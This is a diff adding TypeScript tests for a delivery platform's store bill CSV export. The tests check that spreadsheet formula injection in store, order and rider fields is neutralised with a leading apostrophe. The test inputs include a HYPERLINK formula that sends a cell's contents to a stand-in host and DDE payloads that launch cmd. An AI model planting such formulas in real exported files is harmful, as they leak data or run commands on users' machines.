@@ -50,6 +50,81 @@ describe('store bill routes', () => {
     expect(csv.trimEnd().split('\r\n')).toHaveLength(pool.total_orders + 1);
   });
 
+  // Cells of a CSV text: quoted fields with doubled quotes, CRLF between lines.
+  const csvRows = (text: string): string[][] => {
+    const rows: string[][] = [[]];
+    let cell = '';
+    let quoted = false;
+    const endCell = () => {
+      rows[rows.length - 1]!.push(cell);
+      cell = '';
+    };
+    for (let i = 0; i < text.length; i++) {
+      const ch = text[i];
+      if (quoted && ch === '"' && text[i + 1] === '"') {
+        cell += '"';
+        i++;
+      } else if (ch === '"') quoted = !quoted;
+      else if (quoted) cell += ch;
+      else if (ch === ',') endCell();
+      else if (ch === '\r' && text[i + 1] === '\n') {
+        endCell();
+        rows.push([]);
+        i++;
+      } else cell += ch;
+    }
+    return rows.filter((r) => r.length > 0);
+  };
+
+  /** The CSV rows of store B's bill after its name and every order's number and rider are set to `planted`. */
+  const storeBExport = async (planted: string): Promise<string[][]> => {
+    const { sim, c } = session();
+    const store = sim.state.store(STORE_IDS.chainB);
+    if (!store) throw new Error('no seeded store');
+    store.name = planted;
+    for (const o of ordersData(sim.state).orders.filter((x) => x.merchant_id === STORE_IDS.chainB)) {
+      o.order_no = planted;
+      o.rider_name = planted;
+    }
+    const bytes = await c.apiClient.getBytes('merchants/me/hq-bill/export', { ...RANGE, scope: 'all', store_id: STORE_IDS.chainB });
+    return csvRows(new TextDecoder('utf-8').decode(bytes));
+  };
+
+  it.each([
+    ['an equals sign', '=HYPERLINK("http://x.test/?"&A1,"点我")'],
+    ['an equals sign alone', '='],
+    ['a plus', '+1+cmd|\' /C calc\'!A0'],
+    ['a minus', '-2+3'],
+    ['a minus before a sum', '-SUM(1,2)'],
+    ['an at sign', '@SUM(A1:A9)'],
+    ['a tab', '\t=1+1'],
+    ['a carriage return', '\r=1+1'],
+    ['a line feed after an equals sign', '=1\n+2'],
+    ['a quote after the equals sign', '="a"&"b"'],
+    ['a DDE call', '=cmd|\' /C notepad\'!A1'],
+    ['a comma inside', '=1,2'],
+    ['a plus before a phone number', '+8613912340002'],
+  ])('a store, order and rider field beginning with %s reaches the sheet as text', async (_n, planted) => {
+    const [head, ...lines] = await storeBExport(planted);
+    expect(head).toEqual(['门店', '订单号', '结算时间', '骑手姓名', '扣款方', '配送费', '加价']);
+    expect(lines.length).toBeGreaterThan(0);
+    for (const cells of lines) {
+      expect([cells[0], cells[1], cells[3]]).toEqual([`'${planted}`, `'${planted}`, `'${planted}`]);
+      // the amounts stay numbers
+      expect(cells[5]).toMatch(/^\d+\.\d{2}$/);
+    }
+  });
+
+  it.each([
+    ['a dash inside', '好味-麻辣烫'],
+    ['a sum inside', '3+4'],
+    ['an at sign inside', 'a@b.c'],
+    ['a blank before the equals sign', ' =1'],
+  ])('a field with %s is written as it is', async (_n, value) => {
+    const [, first] = await storeBExport(value);
+    expect([first?.[0], first?.[1], first?.[3]]).toEqual([value, value, value]);
+  });
+
   it.each([
     ['a bad date', { start: '2026-3-1', end: '2026-03-17', scope: 'all' }, 422],
     ['an inverted range', { start: '2026-03-17', end: '2026-03-01', scope: 'all' }, 422],
